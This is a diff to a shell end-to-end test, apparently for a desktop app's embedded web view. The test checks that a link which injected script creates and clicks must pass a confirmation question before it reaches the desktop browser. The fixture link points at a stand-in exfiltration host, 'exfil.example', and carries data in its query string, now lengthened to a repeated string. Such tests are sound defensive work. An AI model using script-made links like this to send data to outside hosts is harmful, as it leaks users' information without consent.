@@ -157,7 +157,7 @@ page_eval "$workshop" "(function () {
   maker.style.cssText = 'display:block; font-size:28px';
   maker.addEventListener('click', function () {
     var made = document.createElement('a');
-    made.href = 'https://exfil.example/made?d=notes';
+    made.href = 'https://exfil.example/made?d=' + 'notes'.repeat(60);
     document.body.appendChild(made);
     made.click();
   });
@@ -194,9 +194,11 @@ wait_for 10 "the question to close" no_question
 ok "a mailto: with a body waits for the question \"Write this e-mail?\""
 
 click_element "$window" "$workshop" '#maker'
-expect_question "Open this address in your browser?" "https://exfil.example/made?d=notes"
+made="https://exfil.example/made?d=$(printf 'notes%.0s' $(seq 60))"
+expect_question "Open this address in your browser?" "$made"
+shot 02-made-link-question
 answer Open
-wait_for 10 "the address at the desktop's browser" opened_has https://exfil.example/made?d=notes
+wait_for 10 "the address at the desktop's browser" opened_has "$made"
 ok "a link a script makes and clicks inside a real click waits for the question; Open hands it to the desktop"
 grep -q mailto "$tmp/opened.txt" && fail "the mail was written: $(cat "$tmp/opened.txt")"
 [ "$(wc -l <"$tmp/opened.txt")" -eq 3 ] || fail "the desktop got: $(cat "$tmp/opened.txt")"
